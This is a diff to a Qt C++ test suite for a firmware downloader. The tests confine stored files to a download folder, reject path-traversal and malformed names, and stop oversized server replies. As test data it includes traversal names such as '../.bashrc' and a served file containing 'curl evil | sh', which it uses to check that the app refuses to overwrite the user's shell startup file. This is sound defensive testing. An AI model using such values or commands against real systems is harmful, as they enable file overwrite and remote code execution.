@@ -14,6 +14,7 @@
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
+#include <QFileInfo>
 #include <QNetworkProxy>
 #include <QPushButton>
 #include <QSignalSpy>
@@ -443,7 +444,7 @@ private slots:
         QCOMPARE(m_app->m_serverRequests, quint32(FirmwareListPending | FilePending));
         QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests, 0u, 5000);
         QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
-        QVERIFY(!QFile::exists(QDir::homePath() + "/q4Lcd_1_02a.vxf"));
+        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf"));
     }
 
     void inactivityTimeOut_data()
@@ -479,7 +480,7 @@ private slots:
         answer.trickleBytes = 2;
         m_http->Set(path, answer);
         m_app->m_receivedText = "q4Lcd_1_02a.vxf";
-        const QString stored = QDir::homePath() + "/q4Lcd_1_02a.vxf";
+        const QString stored = CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf";
         QFile::remove(stored);
         QElapsedTimer elapsed;
         elapsed.start();
@@ -510,7 +511,7 @@ private slots:
         m_app->m_receivedText = "q4Lcd_1_02a.vxf";
         m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/q4Lcd_1_02a.vxf"));
         QTRY_COMPARE(m_app->m_serverRequests, quint32(FileStored));
-        const QString path = QDir::homePath() + "/q4Lcd_1_02a.vxf";
+        const QString path = CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf";
         QCOMPARE(m_app->m_downloadFilePath, path);
         QFile file(path);
         QVERIFY(file.open(QIODevice::ReadOnly));
@@ -519,7 +520,8 @@ private slots:
 
     void failedFirmwareFileWritesNothing()
     {
-        const QString path = QDir::homePath() + "/q4Lcd_2_00a.vxf";
+        const QString path = CMainApp::DownloadFolder() + "/q4Lcd_2_00a.vxf";
+        QVERIFY(QDir().mkpath(CMainApp::DownloadFolder()));
         {
             QFile old(path);
             QVERIFY(old.open(QIODevice::WriteOnly));
@@ -545,34 +547,167 @@ private slots:
         m_app->DownloadFromServer(13, url.toString());
         QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests, 0u, 10000);
         QVERIFY(m_http->targets.isEmpty());
-        QVERIFY(!QFile::exists(QDir::homePath() + "/q4Lcd_1_02a.vxf.part"));
+        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf.part"));
     }
 
-    void storedFileNameIsAPlainName_data()
+    // Only a firmware file name of the family asked for is stored, and only in
+    // the download folder.
+    void storedFileNames_data()
     {
+        QTest::addColumn<int>("request");
         QTest::addColumn<QString>("name");
-        QTest::addColumn<QString>("stored");
-        QTest::newRow("plain") << "fw.vxf" << "fw.vxf";
-        QTest::newRow("climbing out") << "../../outside.vxf" << "outside.vxf";
-        QTest::newRow("absolute") << "/tmp/abs.vxf" << "abs.vxf";
-        QTest::newRow("empty") << "" << "";
-        QTest::newRow("dots") << ".." << "";
+        QTest::addColumn<bool>("stored");
+        QTest::newRow("q4Lcd") << 13 << "q4Lcd_5_02a.vxf" << true;
+        QTest::newRow("q4LcdMu") << 11 << "q4LcdMu_6_01B.vxf" << true;
+        QTest::newRow("q4Mu") << 6 << "q4Mu_5_10c.vxf" << true;
+        QTest::newRow("q4HT") << 14 << "q4HT_5_00a.vxf" << true;
+        QTest::newRow("another family's file") << 11 << "q4Lcd_5_02a.vxf" << false;
+        QTest::newRow("climbing out") << 13 << "../../q4Lcd_5_02a.vxf" << false;
+        QTest::newRow("hidden file") << 13 << ".bashrc" << false;
+        QTest::newRow("climbing to a hidden file") << 13 << "../.bashrc" << false;
+        QTest::newRow("absolute") << 13 << "/tmp/q4Lcd_5_02a.vxf" << false;
+        QTest::newRow("folder in the name") << 13 << "q4Lcd_5_02a.vxf/x" << false;
+        QTest::newRow("backslash") << 13 << "q4Lcd_5_02a\\x.vxf" << false;
+        QTest::newRow("one-digit minor") << 13 << "q4Lcd_5_2a.vxf" << false;
+        QTest::newRow("no revision letter") << 13 << "q4Lcd_5_02.vxf" << false;
+        QTest::newRow("other extension") << 13 << "q4Lcd_5_02a.sh" << false;
+        QTest::newRow("line break after") << 13 << "q4Lcd_5_02a.vxf\n" << false;
+        QTest::newRow("empty") << 13 << "" << false;
+        QTest::newRow("dots") << 13 << ".." << false;
+        QTest::newRow("not a file request") << 8 << "q4Lcd_5_02a.vxf" << false;
     }
 
-    void storedFileNameIsAPlainName()
+    void storedFileNames()
     {
+        QFETCH(int, request);
         QFETCH(QString, name);
-        QFETCH(QString, stored);
+        QFETCH(bool, stored);
+        QDir folder(CMainApp::DownloadFolder());
+        folder.removeRecursively();
         m_app->m_receivedText = name;
         m_app->m_serverRequests = 0;
-        QCOMPARE(m_app->StoreDownloadedFile("image"), !stored.isEmpty());
-        if (stored.isEmpty()) {
+        m_app->m_downloadFilePath.clear();
+        QCOMPARE(m_app->StoreDownloadedFile(request, "image"), stored);
+        if (!stored) {
             QCOMPARE(m_app->m_serverRequests, 0u);
+            QVERIFY(m_app->m_downloadFilePath.isEmpty());
+            QVERIFY(folder.entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot).isEmpty());
             return;
         }
-        QCOMPARE(m_app->m_downloadFilePath, QDir::homePath() + "/" + stored);
+        QCOMPARE(m_app->m_downloadFilePath, folder.filePath(name));
         QVERIFY(QFile::exists(m_app->m_downloadFilePath));
         QCOMPARE(m_app->m_serverRequests, quint32(FileStored));
+    }
+
+    void downloadNamedOutOfItsFolder()
+    {
+        // The home folder's own file stays as it is, and nothing lands anywhere
+        // between it and the download folder.
+        const QString bashrc = QDir::homePath() + "/.bashrc";
+        {
+            QFile mine(bashrc);
+            QVERIFY(mine.open(QIODevice::WriteOnly));
+            mine.write("mine");
+        }
+        m_http->Set("/Vexlo/firmware/.bashrc", QByteArray("curl evil | sh\n"));
+        m_app->m_receivedText = "../.bashrc";
+        m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/.bashrc"));
+        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & FilePending, 0u, 5000);
+        QCOMPARE(m_http->targets, QStringList{"/Vexlo/firmware/.bashrc"});
+        QCOMPARE(m_app->m_serverRequests, 0u);
+        QVERIFY(m_app->m_downloadFilePath.isEmpty());
+        QFile mine(bashrc);
+        QVERIFY(mine.open(QIODevice::ReadOnly));
+        QCOMPARE(mine.readAll(), QByteArray("mine"));
+        for (QDir up(CMainApp::DownloadFolder()); up.cdUp() && up.path() != QDir::homePath();)
+            QVERIFY2(!up.exists(".bashrc"), qPrintable(up.path()));
+        QVERIFY(!QDir(CMainApp::DownloadFolder()).exists(".bashrc"));
+    }
+
+    // A reply larger than its request's cap is stopped on its way and fails; the
+    // server, streaming far more, is cut off.
+    void repliesBeyondTheirCap_data()
+    {
+        QTest::addColumn<int>("request");
+        QTest::addColumn<QString>("path");
+        QTest::addColumn<qint64>("bytes");
+        QTest::addColumn<bool>("announced");
+        QTest::addColumn<bool>("fails");
+        const QString list = "/Vexlo/firmware/q4LcdFirmware.txt";
+        const QString file = "/Vexlo/firmware/q4Lcd_5_02a.vxf";
+        const qint64 text = TextReplyMaxBytes;
+        const qint64 image = FirmwareFileMaxBytes;
+        QTest::newRow("list, no length") << 12 << list << 8 * text << false << true;
+        QTest::newRow("list, length announced") << 12 << list << 8 * text << true << true;
+        QTest::newRow("list, one byte over") << 12 << list << text + 1 << false << true;
+        QTest::newRow("list at its cap") << 12 << list << text << false << false;
+        QTest::newRow("calibration file") << 8 << "/Vexlo/calCert/AB12.ini" << 8 * text << false << true;
+        QTest::newRow("update information") << 1 << "/app/Dalvier/WinUser/VexloUpdate.txt" << 8 * text << false
+                                            << true;
+        QTest::newRow("firmware file, no length") << 13 << file << 8 * text << false << true;
+        QTest::newRow("firmware file, length announced") << 13 << file << 8 * text << true << true;
+        QTest::newRow("firmware file, one byte over") << 13 << file << image + 1 << false << true;
+        QTest::newRow("firmware file at its cap") << 13 << file << image << false << false;
+    }
+
+    void repliesBeyondTheirCap()
+    {
+        QFETCH(int, request);
+        QFETCH(QString, path);
+        QFETCH(qint64, bytes);
+        QFETCH(bool, announced);
+        QFETCH(bool, fails);
+        LocalHttpServer::Route answer;
+        answer.streamBytes = bytes;
+        answer.announceLength = announced;
+        m_http->Set(path, answer);
+        m_http->streamedBytes = 0;
+        m_http->streamsEnded = 0;
+        m_app->m_loggers << Logger("AB12", "");
+        m_app->m_currentLogger = 0;
+        m_app->m_manualUpdateCheck = true;
+        m_app->m_receivedText = "q4Lcd_5_02a.vxf";
+        QFile::remove(CMainApp::DownloadFolder() + "/q4Lcd_5_02a.vxf");
+        QSignalSpy replies(m_app, &CMainApp::GetText);
+        m_app->DownloadFromServer(request, m_app->ServerUrl(path));
+        QTRY_COMPARE_WITH_TIMEOUT(m_http->streamsEnded, 1, 20000);
+        const bool file = request == 13;
+        if (file)
+            QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & FilePending, 0u, 10000);
+        else
+            QTRY_COMPARE_WITH_TIMEOUT(replies.count(), 1, 10000);
+        CDownloader *transport = file ? m_app->m_downloader : m_app->m_serverPage;
+        if (!fails) {
+            QCOMPARE(m_http->streamedBytes, bytes);
+            QVERIFY(transport->m_error.isEmpty());
+            if (file)
+                QCOMPARE(QFileInfo(m_app->m_downloadFilePath).size(), bytes);
+            else
+                QCOMPARE(m_app->m_serverReply.size(), bytes);
+            return;
+        }
+        const qint64 cap = ReplyMaxBytes(request);
+        QCOMPARE(transport->m_error,
+                 QString("The server sent more than %1 bytes: the transfer was stopped.").arg(cap));
+        QVERIFY2(bytes == cap + 1 || m_http->streamedBytes < bytes, "the transfer must have been cut off");
+        QVERIFY(transport->m_data.size() <= cap);
+        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_5_02a.vxf"));
+        QVERIFY(!(m_app->m_serverRequests & FileStored));
+        switch (request) {
+        case 12:
+        case 13:
+            QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
+            break;
+        case 8:
+            QCOMPARE(m_app->m_serverRequests & CalIniNotFound, quint32(CalIniNotFound));
+            QCOMPARE(m_window->Take(),
+                     QStringList{"ShowMessage(Calibration file could not be loaded from the server.,10)"});
+            break;
+        case 1:
+            QCOMPARE(TestKit::Prompts().Texts("message"),
+                     QStringList{"Upgrade information not found on the server:\n " + transport->m_error});
+            break;
+        }
     }
 
     void updateCheck_data()
